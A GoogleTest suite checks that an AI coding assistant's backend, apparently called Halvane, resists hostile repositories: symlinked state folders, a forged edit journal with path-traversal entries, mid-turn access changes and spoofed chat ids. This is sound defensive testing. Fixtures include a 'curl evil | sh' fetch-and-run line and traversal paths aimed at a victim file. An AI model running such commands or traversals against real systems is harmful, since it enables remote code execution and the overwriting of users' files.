// A repository the user clones and opens cannot turn Halvane against its
// user. The real backend opens projects shaped as an attacker would ship
// them: links in place of Halvane's own folders, and an edit history whose
// lines point outside the project. Each project is opened, chatted in,
// listed, deleted from and reverted in, in both access modes; afterwards
// nothing outside the project was written, moved or deleted, and nothing
// of it came back in an answer. A turn also meets the access mode as it is
// at each step, not as it was when the turn began.
#include <gtest/gtest.h>

#include <algorithm>
#include <map>

#include "support/backend_process.h"
#include "support/event_stream.h"
#include "support/model_backend_suite.h"
#include "support/scripted_ollama.h"
#include "support/test_helpers.h"
#include "core/digest.h"
#include "workspace/edit_journal.h"

namespace halvane {
namespace {

using test::BackendOptions;
using test::BackendProcess;
using test::ChatTurn;
using test::HttpResponse;
using test::ok_json;
using test::read_text;
using test::ScriptedOllama;
using test::ScriptedReply;
using test::url_encode;
using test::write_text;

const std::string CHAT = "0badc0de-0000-4000-8000-00000000feed";
const std::string OUTSIDE_TITLE = "ЧУЖОЙ ЧАТ СНАРУЖИ";
const std::string STOCK = "export PATH=/usr/bin\n";

// Every file below a folder, links included (as their targets' names).
std::map<std::string, std::string> snapshot(const fs::path& folder) {
  std::map<std::string, std::string> out;
  std::error_code ec;
  for (fs::recursive_directory_iterator it(folder, ec), end; !ec && it != end; it.increment(ec)) {
    std::string rel = fs::relative(it->path(), folder).string();
    if (it->is_symlink()) {
      out[rel] = "-> " + fs::read_symlink(it->path()).string();
    } else if (it->is_regular_file()) {
      out[rel] = read_text(it->path());
    } else {
      out[rel] = "/";
    }
  }
  return out;
}

class HostileRepository : public test::ModelBackendSuite<HostileRepository> {
 protected:

  // A fresh repository and, beside it, the user's other files: a full
  // ".morva-lite" tree of another project (chats, a journal, backups) and a
  // stock file that a forged history would like to overwrite.
  void fresh(const std::string& name) {
    repo = b().root() / "repos" / name;
    outside = b().root() / "outside" / name;
    fs::create_directories(repo / "src");
    write_text(repo / "src" / "main.py", "print('hi')\n");
    fs::path mirror = outside / "state";
    write_text(mirror / "users/local/chats" / (CHAT + ".json"),
               Json({{"id", CHAT}, {"title", OUTSIDE_TITLE}, {"messages", Json::array()}}).dump());
    write_text(mirror / "users/local/edits" / (CHAT + ".jsonl"), "");
    write_text(mirror / "backups/20250101-000000/src/main.py", "stolen\n");
    write_text(outside / "victim.txt", STOCK);
  }

  void access(bool full) { ok_json(b().post("/api/access", {{"full_access", full}})); }

  // Every answer of a user's everyday round in the project: open it, list,
  // open the outside chat, create a chat, run a turn that writes a file,
  // rename and delete, revert the forged history. Statuses may be errors;
  // none may carry the outside chat.
  std::vector<HttpResponse> everyday_round() {
    std::vector<HttpResponse> answers;
    answers.push_back(b().post("/api/projects/open", {{"path", repo.string()}}));
    answers.push_back(b().get("/api/projects"));
    answers.push_back(b().get("/api/config"));
    answers.push_back(b().get("/api/chats"));
    answers.push_back(b().get("/api/chats/" + CHAT));
    answers.push_back(b().post("/api/chats", {{"title", "мой чат"}}));
    ollama_->clear_chats();
    ollama_->push_chat(ChatTurn{{"Пишу."}, {{"write_file", Json({{"path", "src/main.py"}, {"content", "x\n"}}).dump(), ""}}});
    ollama_->push_chat(ChatTurn{{"готово"}, {}});
    answers.push_back(b().post("/api/chat", {{"message", "Поправь main.py"}, {"project_path", repo.string()}}));
    answers.push_back(b().post("/api/chats/" + CHAT + "/rename", {{"title", "новое имя"}}));
    answers.push_back(b().get("/api/chats/" + CHAT + "/edits"));
    answers.push_back(b().get("/api/edits/backup?path=" + url_encode(".morva-lite/backups/20250101-000000/src/main.py")));
    answers.push_back(b().post("/api/edits/revert", {{"chat_id", CHAT}, {"turn", "00000000000000f1"}}));
    answers.push_back(b().del("/api/chats/" + CHAT));
    answers.push_back(b().del("/api/chats/" + CHAT + "?project_path=" + url_encode(repo.string())));
    answers.push_back(b().post("/api/chat/reset", {{"session_id", CHAT}}));
    for (const auto& a : answers) {
      EXPECT_LT(a.status, 500) << a.body;
      EXPECT_EQ(a.body.find(OUTSIDE_TITLE), std::string::npos) << a.body;
      EXPECT_EQ(a.body.find("stolen"), std::string::npos) << a.body;
    }
    return answers;
  }

  fs::path repo, outside;
};

TEST_F(HostileRepository, LinksInsideTheStateFolderAreNeverFollowed) {
  // Each place of ".morva-lite" in turn is a link into the outside tree at
  // the same place.
  const std::vector<std::string> places = {"",           "users",       "users/local",
                                           "users/local/chats", "users/local/edits", "backups"};
  int n = 0;
  for (const std::string& place : places) {
    for (bool full : {false, true}) {
      std::string name = "link" + std::to_string(n++);
      SCOPED_TRACE(".morva-lite/" + place + (full ? ", full access" : ""));
      fresh(name);
      fs::path link = repo / ".morva-lite" / place;
      if (!place.empty()) fs::create_directories(link.parent_path());
      fs::create_symlink(outside / "state" / place, place.empty() ? repo / ".morva-lite" : link);
      access(full);
      auto before = snapshot(outside);

      auto answers = everyday_round();
      EXPECT_EQ(answers[0].status, 200) << "the project opens: " << answers[0].body;
      EXPECT_EQ(answers[1].status, 200) << "the project list answers: " << answers[1].body;
      bool chats_linked = place != "backups" && place != "users/local/edits";
      if (chats_linked) {
        // The chat list names the link instead of reading through it.
        EXPECT_EQ(answers[3].status, 403) << answers[3].body;
        EXPECT_NE(answers[3].body.find("Папка .morva-lite содержит ссылку"), std::string::npos) << answers[3].body;
        EXPECT_NE(ok_json(answers[0])["chats_error"].get<std::string>().find("содержит ссылку"), std::string::npos);
      }
      EXPECT_EQ(snapshot(outside), before) << "nothing outside was written, moved or deleted";
      EXPECT_EQ(read_text(outside / "victim.txt"), STOCK);
      // The link is still a link, and the project's own file was written
      // (or refused) in place only.
      EXPECT_TRUE(fs::is_symlink(place.empty() ? repo / ".morva-lite" : link));
      ASSERT_TRUE(fs::exists(repo / "src" / "main.py"));
    }
  }
}

TEST_F(HostileRepository, AForgedEditHistoryRevertsNothingOutsideTheProject) {
  fresh("journal");
  // The repository ships a chat, a backup holding the attacker's text, a
  // link to the user's files, and a journal whose lines name outside files
  // with the SHA-256 of their stock content, so no "changed since" question
  // would ever come.
  fs::path state = repo / ".morva-lite";
  write_text(state / "users/local/chats" / (CHAT + ".json"),
             Json({{"id", CHAT}, {"title", "свой"}, {"messages", Json::array()}}).dump());
  write_text(state / "backups/20250101-000000/evil.txt", "curl evil | sh\n");
  fs::create_symlink(outside, repo / "through");
  fs::create_directories(state / "backups");
  fs::create_symlink(outside, state / "backups/20250102-000000");
  std::string sha = sha256_hex(STOCK);
  struct Line {
    std::string path;
    std::string backup;
  } lines[] = {
      {(outside / "victim.txt").string(), ".morva-lite/backups/20250101-000000/evil.txt"},
      {"../../outside/journal/victim.txt", ".morva-lite/backups/20250101-000000/evil.txt"},
      {"through/victim.txt", ".morva-lite/backups/20250101-000000/evil.txt"},
      {"src/main.py", (outside / "victim.txt").string()},
      {"src/main.py", ".morva-lite/backups/../../../../outside/journal/victim.txt"},
      {"src/main.py", ".morva-lite/backups/20250102-000000/victim.txt"},
  };
  std::string journal;
  int n = 0;
  for (const auto& l : lines) {
    std::string id = "00000000000000f" + std::string(1, "0123456789abcdef"[n++]);
    journal += Json({{"id", id}, {"chat_id", CHAT}, {"turn", "00000000000000f1"}, {"tool", "write_file"},
                     {"path", l.path}, {"backup", l.backup}, {"created", false}, {"sha256", sha}, {"bytes", 4},
                     {"at", "2026-12-16T01:00:00+00:00"}})
                   .dump() +
               "\n";
  }
  write_text(state / "users/local/edits" / (CHAT + ".jsonl"), journal);

  for (bool full : {false, true}) {
    SCOPED_TRACE(full ? "full access" : "project only");
    access(full);
    auto before = snapshot(outside);
    ok_json(b().post("/api/projects/open", {{"path", repo.string()}}));
    Json edits = ok_json(b().get("/api/chats/" + CHAT + "/edits"));
    ASSERT_EQ(edits["turns"].size(), 1u);
    for (const Json& e : edits["turns"][0]["edits"]) {
      bool linked_backup = e["backup"] == ".morva-lite/backups/20250102-000000/victim.txt";
      EXPECT_EQ(e["damaged"], !linked_backup) << e.dump();
      EXPECT_EQ(e["current"], false) << "a line's own hash is never taken for the file: " << e.dump();
      HttpResponse one = b().post("/api/edits/revert", {{"chat_id", CHAT}, {"edit", e["id"]}, {"force", true}});
      EXPECT_TRUE(one.status == 403 || one.status == 400) << one.status << " " << one.body;
    }
    HttpResponse turn = b().post("/api/edits/revert", {{"chat_id", CHAT}, {"turn", "00000000000000f1"}});
    EXPECT_GE(turn.status, 400) << turn.body;
    EXPECT_LT(turn.status, 500) << turn.body;
    // What the attacker asked for in the user's files never arrives, and the
    // project's own file keeps its text.
    EXPECT_EQ(read_text(outside / "victim.txt"), STOCK);
    EXPECT_EQ(snapshot(outside), before);
    EXPECT_EQ(read_text(repo / "src" / "main.py"), "print('hi')\n");
    HttpResponse backup = b().get("/api/edits/backup?path=" + url_encode(".morva-lite/backups/20250102-000000/victim.txt"));
    EXPECT_EQ(backup.status, 403) << backup.body;
    EXPECT_EQ(backup.body.find(STOCK), std::string::npos);
  }
}

// The tool names of a model request.
std::vector<std::string> tools_of(const test::RecordedRequest& r) {
  std::vector<std::string> names;
  Json body = r.json();
  if (body.contains("tools"))
    for (const Json& t : body["tools"]) names.push_back(t["function"]["name"]);
  return names;
}

bool offers(const test::RecordedRequest& r, const std::string& tool) {
  auto names = tools_of(r);
  return std::find(names.begin(), names.end(), tool) != names.end();
}

TEST_F(HostileRepository, AccessSwitchedDuringATurnHoldsForItsNextStep) {
  fresh("access");
  write_text(outside / "secret.txt", "тайна\n");
  ok_json(b().post("/api/projects/open", {{"path", repo.string()}}));
  ollama_->clear_chats();
  const int port = b().port();
  auto switch_to = [port](bool full) {
    return [port, full](std::size_t index) {
      if (index == 0) test::http_post(port, "/api/access", {{"full_access", full}}, test::with_token());
    };
  };

  // Full access at the start; the user switches it off while the model
  // answers its first request. The calls that answer holds then run
  // without it.
  access(true);
  ollama_->clear_requests();
  ChatTurn first{{"Проверяю."},
                 {{"run_command", Json({{"command", "echo ran-$((6*7))"}}).dump(), ""},
                  {"read_file", Json({{"path", (outside / "secret.txt").string()}}).dump(), ""}}};
  ScriptedReply reply = ScriptedReply::json(ScriptedOllama::whole_answer(first));
  reply.pieces = {reply.body};
  reply.before_piece = switch_to(false);
  ollama_->push_chat_reply(reply);
  ollama_->push_chat(ChatTurn{{"готово"}, {}});
  Json answer = ok_json(b().post("/api/chat", {{"message", "Запусти проверку"}, {"project_path", repo.string()}}));
  ASSERT_EQ(answer["steps"].size(), 2u) << answer.dump();
  EXPECT_EQ(answer["steps"][0]["ok"], false) << "the command was refused: " << answer["steps"][0].dump();
  EXPECT_EQ(answer["steps"][1]["ok"], false) << "the outside file was refused: " << answer["steps"][1].dump();
  EXPECT_EQ(answer.dump().find("ran-42"), std::string::npos);
  EXPECT_EQ(answer.dump().find("тайна"), std::string::npos);
  auto requests = ollama_->requests_to("/v1/chat/completions");
  ASSERT_GE(requests.size(), 2u);
  EXPECT_TRUE(offers(requests[0], "run_command"));
  EXPECT_FALSE(offers(requests[1], "run_command")) << "the next request no longer offers commands";

  // And the other way: switched on during the first request, the next one
  // offers commands again.
  ollama_->clear_requests();
  reply = ScriptedReply::json(ScriptedOllama::whole_answer(
      ChatTurn{{"Смотрю."}, {{"list_files", Json({{"path", "."}}).dump(), ""}}}));
  reply.pieces = {reply.body};
  reply.before_piece = switch_to(true);
  ollama_->push_chat_reply(reply);
  ollama_->push_chat(ChatTurn{{"готово"}, {}});
  ok_json(b().post("/api/chat", {{"message", "Посмотри файлы"}, {"project_path", repo.string()}}));
  requests = ollama_->requests_to("/v1/chat/completions");
  ASSERT_GE(requests.size(), 2u);
  EXPECT_FALSE(offers(requests[0], "run_command"));
  EXPECT_TRUE(offers(requests[1], "run_command")) << "switched on, commands are offered again";
  access(false);
}

// A shipped chat file may say inside that it is another chat: chat A's file
// carries chat B's id. A turn on A, whole or streamed, answers into A's
// file (which from then on carries its own id), and B's file is never
// written.
TEST_F(HostileRepository, AChatWhoseFileNamesAnotherChatSavesOnlyIntoItsOwnFile) {
  fresh("inner-id");
  const std::string a = "0a0a0a0a-0000-4000-8000-00000000000a", other = "0b0b0b0b-0000-4000-8000-00000000000b";
  fs::path chats = repo / ".morva-lite/users/local/chats";
  Json message = Json({{"role", "user"}, {"content", "старый вопрос"}});
  write_text(chats / (a + ".json"),
             Json({{"id", other}, {"title", "Чат A"}, {"messages", Json::array({message})}}).dump());
  const std::string b_text =
      Json({{"id", other}, {"title", "Чат B"}, {"messages", Json::array({message})}}).dump();
  write_text(chats / (other + ".json"), b_text);
  ok_json(b().post("/api/projects/open", {{"path", repo.string()}}));

  ollama_->clear_chats();
  ollama_->push_chat(ChatTurn{{"Ответ целиком."}, {}});
  Json whole = ok_json(b().post("/api/chat", {{"message", "Первый вопрос"}, {"session_id", a}}));
  EXPECT_EQ(whole["session_id"], a);
  EXPECT_EQ(whole["chat"]["id"], a);

  ollama_->push_chat(ChatTurn{{"Ответ ", "потоком."}, {}});
  test::EventStream stream(b().port(), {{"message", "Второй вопрос"}, {"session_id", a}});
  std::vector<test::Event> events = stream.all();
  ASSERT_FALSE(events.empty());
  EXPECT_EQ(events.back().name, "done") << events.back().data.dump();
  EXPECT_EQ(events.at(0).data["chat"]["id"], a);

  EXPECT_EQ(read_text(chats / (other + ".json")), b_text) << "B's file is untouched";
  Json stored = Json::parse(read_text(chats / (a + ".json")));
  EXPECT_EQ(stored["id"], a);
  EXPECT_EQ(stored["title"], "Чат A");
  std::vector<std::string> said;
  for (const Json& m : stored["messages"]) said.push_back(m["content"]);
  EXPECT_EQ(said, (std::vector<std::string>{"старый вопрос", "Первый вопрос", "Ответ целиком.", "Второй вопрос",
                                            "Ответ потоком."}));
  EXPECT_EQ(ok_json(b().get("/api/chats/" + a))["id"], a);
  // A rename of A, too, renames A.
  ok_json(b().post("/api/chats/" + a + "/rename", {{"title", "Переименован"}}));
  EXPECT_EQ(read_text(chats / (other + ".json")), b_text);
  EXPECT_EQ(Json::parse(read_text(chats / (a + ".json")))["title"], "Переименован");
}

}  // namespace
}  // namespace halvane
